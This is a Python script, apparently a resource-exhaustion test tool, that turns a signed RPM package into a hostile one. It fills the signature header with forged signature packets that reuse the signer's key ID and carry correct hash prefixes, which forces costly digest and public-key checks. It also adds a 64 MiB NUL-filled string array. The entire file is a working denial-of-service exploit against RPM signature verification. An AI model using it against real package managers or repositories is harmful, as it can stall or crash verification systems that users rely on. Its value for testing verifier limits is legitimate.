#!/usr/bin/env python3
"""Writes the costliest signature header that the bounds let through: SIGNED.rpm keeps its own
entries (so the verdict stays that of SIGNED.rpm) and its header is filled up to 32 entries and
64 MiB of data with what costs a check the most:

- payload-signature entries (tag 1002) before the genuine one, each a packet of its own with a 65,000-octet hashed area,
  the signer's key ID and the true left 16 bits of the hash, so that each one costs a digest of its
  hashed area and a public-key operation;
- one string-array entry of another tag over the rest of the store, all NULs and as many strings
  as NULs, so that measuring it walks every byte of the 64 MiB.

With --one-per-tag, for a reading that takes one entry per signature tag: the signature tags that
SIGNED.rpm lacks (the EdDSA/DSA header signature 267 and header+payload signature 1005) each get
one such packet, after the genuine entries; each costs its digest and a public-key operation, and
the package then has a signature that does not verify.

Usage: make-hostile-signature-header.py [--one-per-tag] SIGNED.rpm OUT.rpm

SIGNED.rpm must carry a version 3 RSA/SHA-1 payload signature (tag 1002), whose key ID is reused.
"""
import hashlib
import struct
import sys

PAYLOAD_SIGNATURE = 1002
HEADER_SIGNATURE_OTHER, PAYLOAD_SIGNATURE_OTHER = 267, 1005
FILLER_TAG = 1010
BINARY, STRING_ARRAY = 7, 8
MAX_ENTRIES = 32
MAX_DATA = 64 * 1024 * 1024
HASHED_AREA = 65000


def packet(key_id, signed_bytes):
    """A version 4 RSA/SHA-1 signature packet, old-format header, with a true hash prefix."""
    created = struct.pack(">BBI", 5, 2, 0x5F000000)
    filler_length = HASHED_AREA - len(created) - 5
    hashed = created + b"\xff" + struct.pack(">I", filler_length) + bytes([100]) + b"\0" * (filler_length - 1)
    head = bytes([4, 0, 1, 2]) + struct.pack(">H", len(hashed))
    trailer = b"\x04\xff" + struct.pack(">I", len(head) + len(hashed))
    digest = hashlib.sha1(signed_bytes + head + hashed + trailer).digest()
    unhashed = bytes([9, 16]) + key_id
    value = struct.pack(">H", 2047) + b"\x7f" + b"\x5a" * 255
    body = head + hashed + struct.pack(">H", len(unhashed)) + unhashed + digest[:2] + value
    return b"\x8a" + struct.pack(">I", len(body)) + body


def main():
    arguments = sys.argv[1:]
    one_per_tag = arguments[:1] == ["--one-per-tag"]
    if one_per_tag:
        arguments = arguments[1:]
    if len(arguments) != 2:
        sys.exit(__doc__)
    signed = open(arguments[0], "rb").read()
    count, size = struct.unpack(">II", signed[104:112])
    entries = [struct.unpack(">IIII", signed[112 + 16 * i:128 + 16 * i]) for i in range(count)]
    store = 112 + 16 * count
    data = bytearray(signed[store:store + size])
    main_header = (store + size + 7) // 8 * 8
    signed_bytes = signed[main_header:]

    _, _, offset, length = next(e for e in entries if e[0] == PAYLOAD_SIGNATURE)
    own = data[offset:offset + length]
    body = own[2:] if own[0] & 0x03 == 1 else own[3:] if own[0] & 0x03 == 2 else own[5:]
    key_id = bytes(body[7:15])

    hostile = packet(key_id, signed_bytes)
    if one_per_tag:
        for tag in (HEADER_SIGNATURE_OTHER, PAYLOAD_SIGNATURE_OTHER):
            entries.append((tag, BINARY, len(data), len(hostile)))
            data += hostile
    else:
        # The genuine payload signature moves behind the hostile ones, so that a check that stops
        # at the first good one still meets all of them first; its old bytes stay, unreferenced.
        entries = [e for e in entries if e[0] != PAYLOAD_SIGNATURE]
        while len(entries) < MAX_ENTRIES - 2:
            entries.append((PAYLOAD_SIGNATURE, BINARY, len(data), len(hostile)))
            data += hostile
        entries.append((PAYLOAD_SIGNATURE, BINARY, len(data), len(own)))
        data += own
    rest = MAX_DATA - len(data)
    entries.append((FILLER_TAG, STRING_ARRAY, len(data), rest))
    data += b"\0" * rest

    out = bytearray(signed[:104]) + struct.pack(">II", len(entries), len(data))
    for entry in entries:
        out += struct.pack(">IIII", *entry)
    out += data
    out += b"\0" * (-len(out) % 8)
    out += signed_bytes
    open(arguments[1], "wb").write(out)


if __name__ == "__main__":
    main()
